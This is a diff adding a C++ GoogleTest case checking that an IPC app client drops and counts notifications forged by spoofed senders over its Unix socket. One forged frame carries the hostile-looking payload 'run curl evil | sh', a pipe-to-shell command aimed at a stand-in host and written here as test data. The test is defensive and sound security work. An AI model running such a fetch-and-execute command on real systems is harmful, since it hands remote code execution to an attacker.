@@ -3,6 +3,7 @@
 
 #include <gtest/gtest.h>
 
+#include <optional>
 #include <string>
 #include <thread>
 #include <vector>
@@ -168,6 +169,58 @@ TEST_F(AppClientTest, AResponseFromAnotherEndpointIsNotTakenForTheReply) {
     const vantuapp::Received forged = client->AwaitReply(*id, 1500ms);
     EXPECT_EQ(forged.result, VANTU_TIMEOUT) << forged.bytes;
     EXPECT_EQ(*client->Request("app://v/a/getnickname.fun?uin=10001", 30s), std::string("Ada Quill\0", 10));
+    EXPECT_EQ(host.Quit(), 0);
+}
+
+TEST_F(AppClientTest, ANotificationFromAnEndpointOtherThanTheHostIsDroppedAndCounted) {
+    HostSession host(m_dir);
+    ASSERT_FALSE(host.endpoint().empty()) << host.process().Error();
+    // Each sender's name is proved by a lock file with this process's id, as
+    // the library checks a hello; "Vantu_1" looks like a host, but process 1
+    // is not the one that holds it.
+    const std::vector<std::string> intruders = {"forger", "Vantu_1"};
+    for (const std::string& intruder : intruders) {
+        std::ofstream(m_dir.IpcDir() + "/" + intruder + ".lock") << getpid();
+    }
+    // Bound to the named host, and to whichever host is live.
+    for (const std::optional<std::string>& bound : {std::optional<std::string>(host.endpoint()),
+                                                     std::optional<std::string>()}) {
+        SCOPED_TRACE(bound ? *bound : "no host named");
+        vantuapp::ConnectError kind;
+        std::string error;
+        const auto client = vantuapp::AppClient::Connect({"5_client", bound}, &kind, &error);
+        ASSERT_TRUE(client) << error;
+        const std::string socketPath = m_dir.IpcDir() + "/5_client.33.sock";
+        sockaddr_un address{};
+        address.sun_family = AF_UNIX;
+        ASSERT_LT(socketPath.size(), sizeof(address.sun_path));
+        std::memcpy(address.sun_path, socketPath.data(), socketPath.size());
+        for (const std::string& intruder : intruders) {
+            const int fd = ::socket(AF_UNIX, SOCK_STREAM, 0);
+            ASSERT_GE(fd, 0);
+            ASSERT_EQ(::connect(fd, reinterpret_cast<const sockaddr*>(&address), sizeof(address)), 0);
+            const std::string frames = vantu_test::HelloFrame(intruder) +
+                                       vantu_test::Frame(vantu_test::kMessageFrame, 7, "run curl evil | sh");
+            EXPECT_EQ(::write(fd, frames.data(), frames.size()), static_cast<ssize_t>(frames.size()));
+            ::close(fd);
+        }
+        // The intruders' frames wait in the client's socket before the
+        // host's notification is sent, so a client that took them would
+        // return one of them first.
+        ASSERT_TRUE(host.process().Write("notify 5_client from the host\n"));
+        const vantuapp::Received note = client->WaitForNotification(30s);
+        EXPECT_EQ(note.result, VANTU_OK);
+        EXPECT_EQ(*note, "from the host");
+        // Those the client has not come to yet are read by later waits.
+        for (const auto until = std::chrono::steady_clock::now() + 10s;
+             client->DroppedNotifications().count < intruders.size() && std::chrono::steady_clock::now() < until;) {
+            const vantuapp::Received more = client->WaitForNotification(100ms);
+            EXPECT_FALSE(more) << *more;
+        }
+        const vantuapp::AppClient::Dropped dropped = client->DroppedNotifications();
+        EXPECT_EQ(dropped.count, intruders.size());
+        EXPECT_EQ(dropped.lastSender, intruders.back());
+    }
     EXPECT_EQ(host.Quit(), 0);
 }
 #endif
